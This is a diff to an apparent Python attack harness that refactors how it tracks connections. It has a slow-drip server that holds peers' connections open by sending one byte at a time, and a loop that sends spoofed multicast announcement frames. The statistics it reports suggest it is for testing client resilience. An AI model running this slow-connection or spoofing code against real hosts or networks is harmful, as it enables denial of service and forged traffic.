@@ -47,7 +47,8 @@ class Attack:
         self.sender = socket.socket(socket.AF_INET6, socket.SOCK_DGRAM)
         self.sender.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_MULTICAST_IF, struct.pack("@I", self.index))
         self.print_lock = threading.Lock()
-        self.workers = []
+        self.acceptors = []
+        self.workers = []  # appended to by the acceptors only
         manifests = {}
         if args.manifests:
             with open(args.manifests) as source:
@@ -117,10 +118,12 @@ class Attack:
 
         acceptor = threading.Thread(target=accept, daemon=True)
         acceptor.start()
-        self.workers.append(acceptor)
+        self.acceptors.append(acceptor)
 
     def finish(self):
-        """Waits a little for the threads serving requests; each ends with the run."""
+        """Waits for the acceptors, then a little for the threads serving requests; each ends with the run."""
+        for acceptor in self.acceptors:
+            acceptor.join()
         for worker in self.workers:
             worker.join(timeout=max(0.1, self.deadline + 2 - time.monotonic()))
 
@@ -213,36 +216,43 @@ def run_slow(attack, args):
     addresses = read_addresses(args.addresses)
     digests = {address: secrets.token_hex(16) for address in addresses}
     lock = threading.Lock()
-    peers = {}  # peer -> {"open": n, "peak": n, "longest": s, "connections": n}
-    started = {}  # id(conn) -> (peer, start)
+    held = {}  # peer -> [[start, end or None], ...]
 
     def answer(conn, local, peer, requested):
-        start = time.monotonic()
         with lock:
-            record = peers.setdefault(peer, {"open": 0, "peak": 0, "longest": 0.0, "connections": 0})
-            record["open"] += 1
-            record["connections"] += 1
-            record["peak"] = max(record["peak"], record["open"])
-            started[id(conn)] = (peer, start)
-        attack.emit("OPEN", peer, local, "open=%d" % record["open"])
+            interval = [time.monotonic(), None]
+            held.setdefault(peer, []).append(interval)
+        attack.emit("OPEN", peer, local)
         closed = False
         try:
             conn.sendall(struct.pack(">I", args.claim))
+            due = time.monotonic() + args.byte_interval
             while attack.running():
-                attack.pause(args.byte_interval)
-                readable, _, _ = select.select([conn], [], [], 0)
+                # Waiting on the socket rather than sleeping: its end is seen at once.
+                readable, _, _ = select.select([conn], [], [], max(0.0, min(0.1, due - time.monotonic())))
                 if readable and not conn.recv(4096):
                     closed = True
                     break
-                conn.send(b"\x00")
+                if time.monotonic() >= due:
+                    conn.send(b"\x00")
+                    due += args.byte_interval
         except OSError:
             closed = True
-        held = time.monotonic() - start
         with lock:
-            record["open"] -= 1
-            record["longest"] = max(record["longest"], held)
-            del started[id(conn)]
-        attack.emit("CLOSED" if closed else "HELD", peer, local, "held=%.1f" % held)
+            interval[1] = time.monotonic()
+        attack.emit("CLOSED" if closed else "HELD", peer, local, "held=%.1f" % (interval[1] - interval[0]))
+
+    def peak(intervals):
+        # A connection counts as ended a little before its end was seen, so that the fetch its end made room
+        # for is not counted beside it.
+        grace = 0.2
+        events = sorted([(start, 1) for start, _ in intervals] +
+                        [(max(start, end - grace), -1) for start, end in intervals if end is not None])
+        most = current = 0
+        for _, step in events:
+            current += step
+            most = max(most, current)
+        return most
 
     attack.serve(answer)
     while attack.running():
@@ -252,12 +262,11 @@ def run_slow(attack, args):
     attack.finish()
     with lock:
         now = time.monotonic()
-        for peer, start in started.values():
-            peers[peer]["longest"] = max(peers[peer]["longest"], now - start)
-        for peer, record in sorted(peers.items()):
+        for peer, intervals in sorted(held.items()):
+            longest = max((end or now) - start for start, end in intervals)
             attack.emit("END slow peer=%s peak=%d longest=%.1f connections=%d" %
-                        (peer, record["peak"], record["longest"], record["connections"]))
-        if not peers:
+                        (peer, peak(intervals), longest, len(intervals)))
+        if not held:
             attack.emit("END slow no requests")
 
 
@@ -324,7 +333,8 @@ def run_spoof(attack, args):
     link.bind((args.interface, 0))
     sent = 0
     while attack.running():
-        link.send(spoofed_frame(mac, args.source, args.group, args.udp_port, announcement(secrets.token_hex(16))))
+        payload = announcement(secrets.token_hex(16))
+        link.send(spoofed_frame(mac, args.source, args.group, args.udp_port, payload))
         sent += 1
         attack.pause(args.interval)
     attack.emit("END spoof sent=%d" % sent)
